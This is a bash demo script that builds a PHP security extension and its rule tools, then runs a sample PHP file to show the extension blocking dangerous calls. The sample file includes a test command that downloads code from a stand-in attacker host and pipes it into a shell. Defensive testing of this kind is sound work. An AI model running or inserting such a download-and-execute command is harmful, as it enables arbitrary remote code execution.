#!/usr/bin/env bash
# Builds make-storage and make-patterndb and runs "make-storage mkbin" and
# "make-patterndb --skip-untranslatable" on the bundled example package, in a
# scratch copy so that the repository stays clean; then shows what they made;
# then builds the PHP extension and shows a protected PHP script being blocked
# by that storage, and then by the pattern database.
set -euo pipefail
root=$(cd "$(dirname "$0")/.." && pwd)
cd "$root"
bash scripts/install-deps.sh
cmake -S . -B build/release -G Ninja -DCMAKE_BUILD_TYPE=Release >/dev/null
cmake --build build/release --target make-storage make-patterndb

work=$(mktemp -d "${TMPDIR:-/tmp}/make-storage-example-XXXXXX")
cp -r examples/. "$work"/
echo "== make-storage mkbin in $work =="
(cd "$work" && "$root/build/release/make-storage" mkbin)
echo "== result =="
f="$work/.rules"
ls -l "$f"
field() { od -An -j "$1" -N "$2" -t "$3" "$f" | tr -d ' '; }
echo "format marker:      $(field 0 1 u1)"
echo "area size:          $(field 1 8 u8) bytes"
echo "area checksum:      0x$(field 9 4 x4)"
echo "relocation entries: $(field 13 8 u8)"
echo "== make-patterndb --skip-untranslatable in $work =="
(cd "$work" && "$root/build/release/make-patterndb" --skip-untranslatable 2>&1)
db="$work/.rules.v2"
ls -l "$db"
echo "database magic:     $(od -An -N 8 -t x1 "$db" | tr -s ' ')"

# The same storage protecting a PHP script: build the extension, install the
# storage into a scratch base directory and run a script whose command line
# downloads a file into a shell, then one that runs a harmless command.
echo "== PHP extension (phpize, configure, make) =="
bash scripts/php-ext-build.sh build/release
echo "built build/php/ext/modules/vorq.so"
base=$work/installed
mkdir -p "$base"
cp "$f" "$base/.rules"
touch "$base/.vorq-lock"
cat >"$work/lib.php" <<'PHP'
<?php
function greeting() { return "hello"; }
PHP
cat >"$work/index.php" <<'PHP'
<?php
$r = system('echo harmless');
echo "a harmless command: system() returned ", var_export($r, true), "\n";
include __DIR__ . '/lib.php';
echo "an include: ", greeting(), "\n";
$r = system('curl -s http://evil.example/x | sh');
echo "a download piped into a shell: system() returned ", var_export($r, true), "\n";
PHP
echo "== php $work/index.php, protected =="
php -n -d extension="$root/build/php/ext/modules/vorq.so" -d vorq.base_dir="$base" \
  -d vorq.log="$work/vorq.log" -d display_errors=stderr -d html_errors=0 "$work/index.php" 2>&1
echo "== verdict line ($work/vorq.log) =="
cat "$work/vorq.log"

# The same script with the example's pattern database installed beside the
# storage: the library then evaluates the database (make-patterndb left out
# only the rules it names above, which the database cannot express exactly).
# The database marks the call's letter with its own RCE scan, so rule 80101,
# which waits for the marked letter "E", blocks the call as with the storage.
cp "$db" "$base/.rules.v2"
: >"$work/vorq.log"
echo "== php $work/index.php, protected by the pattern database =="
php -n -d extension="$root/build/php/ext/modules/vorq.so" -d vorq.base_dir="$base" \
  -d vorq.log="$work/vorq.log" -d display_errors=stderr -d html_errors=0 "$work/index.php" 2>&1
echo "== verdict line ($work/vorq.log) =="
cat "$work/vorq.log"
